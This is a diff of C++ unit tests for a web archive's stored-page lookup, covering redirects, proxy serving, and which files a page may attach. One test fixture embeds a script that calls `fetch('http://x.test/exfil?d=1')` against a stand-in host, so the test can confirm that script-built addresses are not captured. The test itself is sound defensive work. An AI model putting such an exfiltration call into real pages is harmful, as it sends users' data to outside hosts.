@@ -83,21 +83,68 @@ TEST_F(LookupTest, FindStoredAnswersEachKindOfRequest) {
     }
 }
 
-TEST_F(LookupTest, OneShotRedirectionThenTheDocument) {
+TEST_F(LookupTest, ARelocatedDocumentSendsTheReaderOnThenIsServed) {
+    const std::string old = std::string(kSite) + "old.html";
+    const uint32_t relocated = Doc(old, "text/html", {"<p>relocated</p>"}, std::string(kSite) + "new%20home.html");
     StoredLookup lookup(store_);
-    lookup.redirect_targets().Add(std::string(kSite) + "moved.html", std::string(kSite) + "new-home.html");
-    FoundRecord r;
-    r.Url = std::string(kSite) + "moved.html";
-    lookup.FindStored(r);
-    EXPECT_EQ(r.FileName, kRedirection);
-    EXPECT_EQ(r.Url, std::string(kSite) + "new-home.html");
-    const Content c = DoBuildContent(r, {});
-    EXPECT_NE(c.body.find("URL=http://site.test/new-home.html\""), std::string::npos) << c.body;
+    AddressPairs proxy_list(10);
+    // The views and the proxy's browsers alike; the proxy's list is its own.
+    for (bool proxy : {false, true}) {
+        SCOPED_TRACE(proxy ? "proxy" : "views");
+        auto find = [&](const std::string& url) {
+            FoundRecord r;
+            r.Url = url;
+            if (proxy) {
+                lookup.FindStoredForProxy(r, proxy_list);
+            } else {
+                lookup.FindStored(r);
+            }
+            return r;
+        };
+        const FoundRecord sent = find(old);
+        EXPECT_EQ(sent.FileName, kRedirection);
+        const Content c = DoBuildContent(sent, {});
+        EXPECT_EQ(c.redirect, std::string(kSite) + "new%20home.html");  // escaped once
+        // The reader comes back with the address as a browser decodes it.
+        const FoundRecord there = find(LookupAddress("GET", c.redirect, {}));
+        EXPECT_EQ(there.FileName, FileOf(relocated));
+        EXPECT_EQ(there.known, Known::kDocument);
+    }
+}
 
-    FoundRecord again;
-    again.Url = std::string(kSite) + "moved.html";
-    lookup.FindStored(again);
-    EXPECT_EQ(again.FileName, FileOf(moved_));  // used once
+TEST_F(LookupTest, TheProxyServesTheNewestVersionAndChangesNothingElse) {
+    const std::string page = std::string(kSite) + "page.html";
+    StoredLookup lookup(store_);
+    lookup.view().displayed_version = 3;  // what a view shows does not count
+    AddressPairs list(10);
+    store::TElement e(store_, TableId::kMain);
+    e.SetRecNo(page_);
+    e.SetRead(false);
+    e.table().Commit();
+    FoundRecord r;
+    r.Url = page;
+    lookup.FindStoredForProxy(r, list);
+    EXPECT_EQ(r.FileName, FileOf(page_));
+    EXPECT_EQ(r.CompareFileName, FileOf(page_, TableId::kMain, 2));  // CompareForExternal
+    e.SetRecNo(page_);
+    EXPECT_TRUE(e.IsRead());
+    // Text other than HTML goes to the browser as stored.
+    r = FoundRecord{};
+    r.Url = std::string(kSite) + "note.txt";
+    lookup.FindStoredForProxy(r, list);
+    BuildOptions o;
+    o.source_view = false;
+    const Content text = DoBuildContent(r, o);
+    EXPECT_EQ(text.type, "text/plain");
+    EXPECT_EQ(text.file, FileOf(note_));
+    // A file no page holds is not made an attached file for a browser.
+    const size_t before = ImgRecords();
+    r = FoundRecord{};
+    r.Url = std::string(kSite) + "photo.jpg";
+    r.Referer = page;
+    lookup.FindStoredForProxy(r, list);
+    EXPECT_EQ(r.known, Known::kNothing);
+    EXPECT_EQ(ImgRecords(), before);
 }
 
 TEST_F(LookupTest, FilesAskedForByAPageBecomeAttachedFilesOnce) {
@@ -125,12 +172,27 @@ TEST_F(LookupTest, FilesAskedForByAPageBecomeAttachedFilesOnce) {
         r.Referer = page;
         lookup.FindStored(r);
     }
+    // Another site's file only when the page's stored markup names it: an
+    // address its scripts built is not queued for the next capture.
+    const std::string shop = std::string(kSite) + "shop.html";
+    Doc(shop, "text/html", {"<img src=\"http://cdn.test/pic.png\"><script>fetch('http://x.test/exfil?d=1')</script>"});
+    for (const std::string& url : {std::string("http://cdn.test/pic.png"), std::string("http://x.test/exfil?d=1")}) {
+        FoundRecord r;
+        r.Url = url;
+        r.Referer = shop;
+        lookup.FindStored(r);
+    }
+    store::TElement made_for_shop(store_, TableId::kImg);
+    EXPECT_TRUE(made_for_shop.FindURL("http://cdn.test/pic.png"));
+    EXPECT_FALSE(made_for_shop.FindURL("http://x.test/exfil?d=1"));
+    EXPECT_EQ(ImgRecords(), before + 2);
+
     FoundRecord orphan;
     orphan.Url = "http://elsewhere.test/x.png";
     orphan.Referer = "http://elsewhere.test/not-stored.html";
     StoredLookup fresh(store_);
     fresh.FindStored(orphan);
-    EXPECT_EQ(ImgRecords(), before + 1);
+    EXPECT_EQ(ImgRecords(), before + 2);
 }
 
 TEST_F(LookupTest, AnotherThreadWaitsForTheLookupWithABound) {
